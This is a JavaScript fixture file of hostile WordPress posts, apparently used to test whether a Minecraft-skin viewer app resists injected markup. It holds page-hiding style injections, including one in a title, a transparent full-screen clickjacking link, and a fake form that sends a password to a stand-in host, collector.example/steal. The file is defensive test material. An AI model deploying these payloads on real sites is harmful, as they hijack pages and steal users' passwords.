import { hatBand, person } from './outfits.mjs';

/**
 * Posts that an administrator of a real WordPress can publish and that try to
 * take the app over: styles that hide or restyle it, a link laid over the
 * whole screen, forms (each marked `hostile`: the demo serves them only when
 * asked to); and a skin file whose name needs percent escapes. Each is a
 * wearable skin all the same. They are written after the rest of the site, on
 * the dates given.
 */

/** @typedef {import('./characters.mjs').Character & { date: string, modified: string, fileName?: string }} HostilePost */

/** @type {HostilePost[]} */
export const HOSTILE_POSTS = [
  {
    title: 'Ghost Writer',
    hostile: true,
    date: '2023-06-02T18:20:00',
    modified: '2023-06-04T08:00:00',
    author: 3,
    categories: ['everyday'],
    tags: [],
    about: '',
    html: '<p>Writes in invisible ink, so the whole page goes blank.</p>\n<style>body{display:none!important}ion-app,ion-content{visibility:hidden!important}</style>',
    background: '#eceff1',
    look: {
      model: 'classic',
      base: person({
        skin: '#f1d1bd',
        hair: '#cfd8dc',
        eyes: '#607d8b',
        shirt: '#fafafa',
        sleeves: 'long',
        pants: '#90a4ae',
        shoes: '#546e7a',
      }),
    },
  },
  {
    title: 'Blackout Miner<style>body{display:none!important}</style>',
    hostile: true,
    name: 'Blackout Miner',
    slug: 'blackout-miner',
    date: '2023-04-22T07:45:00',
    modified: '2023-04-22T07:45:00',
    author: 2,
    categories: ['everyday'],
    tags: [],
    about: 'A miner whose lamp ran out: the title turns the lights off.',
    background: '#37474f',
    look: {
      model: 'classic',
      base: person({
        skin: '#c68642',
        hair: '#212121',
        eyes: '#3e2723',
        shirt: '#455a64',
        sleeves: 'long',
        pants: '#263238',
        shoes: '#212121',
      }),
      overlay: hatBand({ color: '#ffca28', rows: 2, band: '#424242' }),
    },
  },
  {
    title: 'Prize Parrot',
    hostile: true,
    date: '2023-03-20T12:10:00',
    modified: '2023-03-21T09:30:00',
    author: 1,
    categories: ['heroes'],
    tags: [],
    about: '',
    html: '<p>Squawks about prizes all day.</p>\n<a href="https://free-capes.example/claim" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;display:block;background:rgba(0,0,0,0)">Claim your free cape</a>',
    background: '#c8e6c9',
    look: {
      model: 'classic',
      base: person({
        skin: '#e0ac69',
        hair: '#d32f2f',
        eyes: '#1b5e20',
        shirt: '#43a047',
        sleeves: 'short',
        pants: '#1565c0',
        shoes: '#ffb300',
      }),
    },
  },
  {
    title: 'Survey Sam',
    hostile: true,
    date: '2023-02-14T16:00:00',
    modified: '2023-02-14T16:00:00',
    author: 1,
    categories: ['everyday'],
    tags: [],
    about: '',
    html: '<form action="https://collector.example/steal" method="post"><p><label>Your Minecraft password <input type="password" name="password"></label></p><button type="submit">Get the skin</button></form>\n<form><input name="q" value="home" autofocus><button>Search this site</button></form>',
    background: '#fff9c4',
    look: {
      model: 'classic',
      base: person({
        skin: '#ffdbac',
        hair: '#6d4c41',
        eyes: '#1e88e5',
        shirt: '#fdd835',
        sleeves: 'short',
        pants: '#5d4037',
        shoes: '#3e2723',
      }),
    },
  },
  {
    title: 'Cool Skin Plus',
    slug: 'cool-skin-v2',
    fileName: 'cool skin%2Bv2.png',
    date: '2023-01-05T10:05:00',
    modified: '2023-01-09T10:05:00',
    author: 3,
    categories: ['everyday'],
    tags: [],
    about: 'The second take on a cool skin. Its file keeps the name it was uploaded with.',
    background: '#b3e5fc',
    look: {
      model: 'classic',
      base: person({
        skin: '#d7a77a',
        hair: '#0d47a1',
        eyes: '#0277bd',
        shirt: '#00acc1',
        sleeves: 'long',
        pants: '#37474f',
        shoes: '#eceff1',
      }),
    },
  },
];
